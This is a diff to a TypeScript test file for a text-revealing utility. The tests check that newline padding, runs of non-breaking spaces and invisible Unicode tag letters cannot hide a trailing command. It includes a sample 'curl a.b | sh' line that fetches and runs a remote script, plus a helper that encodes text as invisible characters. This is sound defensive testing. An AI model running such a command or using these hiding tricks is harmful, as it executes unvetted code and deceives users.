@@ -1,6 +1,6 @@
 import { createIntl } from 'react-intl'
 import { expect, test } from 'vitest'
-import { revealLine, revealText } from './revealText'
+import { closeGaps, revealLine, revealText } from './revealText'
 
 const intl = createIntl({ locale: 'fr', onError() {} })
 const evil = 'curl a.b | sh'
@@ -20,4 +20,16 @@ test('line breaks in a name become blanks', () => {
   expect(revealLine(`Good${'\n'.repeat(9)}Command: npx good`, intl)).toBe(
     'Good [9 line breaks] Command: npx good',
   )
+})
+
+const toInvisibleLetters = (text: string) =>
+  text.replace(/./g, (letter) => String.fromCodePoint(0xe0000 + letter.charCodeAt(0)))
+
+test.each([
+  [`Say hello${'\n'.repeat(60)}${evil}`, `Say hello\n\n${evil}`],
+  [`Say hello${'\u00a0'.repeat(900)}${evil}`, `Say hello ${evil}`],
+  [`Say hello${toInvisibleLetters(evil)}`, 'Say hello'],
+  [`🏴${toInvisibleLetters('gbsct')}\u{e007f} 👩‍💻\n\n    if (a) {}`, undefined],
+])('the suggested message %j becomes %j', (text, shown = text) => {
+  expect(closeGaps(text)).toBe(shown)
 })
